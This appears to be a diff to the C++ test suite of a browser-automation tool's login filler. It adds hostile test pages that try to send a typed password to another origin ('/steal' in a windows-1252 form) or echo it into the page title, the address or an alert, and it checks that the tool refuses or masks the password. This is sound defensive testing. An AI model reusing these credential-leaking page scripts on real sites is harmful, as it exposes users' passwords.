@@ -618,6 +618,9 @@ class HostilePageTest : public FillLoginTest, public testing::WithParamInterface
     return false;
   }
 
+  // The text of browser_tabs' list (redacted).
+  std::string tabsText() { return leaks.redact(call("browser_tabs", {{"action", "list"}}).text); }
+
   // How many tabs browser_tabs lists.
   std::size_t tabCount() {
     const ToolResult result = call("browser_tabs", {{"action", "list"}});
@@ -966,6 +969,17 @@ const HostileCase kHostileCases[] = {
      refusedByFillAndByLogin,
      "not submitted: the page would send a typed value to http://localhost:",
      {{"password", "pw"}, {"username", "user"}}},
+    // A page in windows-1252 sends a password of letters it has (as its bytes) and letters it lacks
+    // (as character references).
+    {"ThePagesOwnPostInItsCharacterSet",
+     sentByTheHandler(ownForm("g.method = 'post'; g.action = '@OTHER@/steal';", "p", "p")),
+     {},
+     {{"Content-Type", "text/html; charset=windows-1252"}},
+     refusedByFillAndByLogin,
+     "not submitted: the page would send a typed value to http://localhost:",
+     {{"password", "pw"}, {"username", "user"}},
+     false,
+     {{"password", "Grüße-パス-wort1"}}},
     {"APopupOpenedWithThePasswordIsClosed",
      sentByTheHandler("open('/home?p=' + encodeURIComponent(p));"),
      {},
@@ -1259,6 +1273,36 @@ const HostileCase kHostileCases[] = {
        return filled;
      },
      "ok",
+     {{"password", "pw"}}},
+    // What the page shows of a typed password, in its title, its address or a dialog, reaches no
+    // tool's result (the leak check reads every reply).
+    {"APageShowsThePasswordInItsTitleAndAddress",
+     loginForm("method=\"post\"",
+               "<script>pw.addEventListener('input', () => { document.title = 'Hi ' + pw.value; "
+               "history.replaceState(null, '', '/page?echo=' + encodeURIComponent(pw.value)); "
+               "});</script>"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       EXPECT_EQ(t.timed("browser_fill", kPassword), "ok");
+       const std::string tabs = t.tabsText();
+       EXPECT_NE(tabs.find("/page?echo=[masked]"), std::string::npos) << tabs;
+       return tabs;
+     },
+     "\"title\":\"Hi [masked]\"",
+     {{"password", "pw"}}},
+    {"APageShowsThePasswordInADialog",
+     loginForm("method=\"post\"",
+               "<script>pw.addEventListener('change', () => alert('Is ' + pw.value + ' right?'));"
+               "</script>"),
+     {},
+     {},
+     [](HostilePageTest& t) {
+       const std::string filled = t.timed("browser_fill", kPassword);
+       EXPECT_EQ(t.timed("browser_dialog", {{"action", "accept"}}), "ok");
+       return filled;
+     },
+     "dialog is open on the page: \"Is [masked] right?\"",
      {{"password", "pw"}}},
 };
 
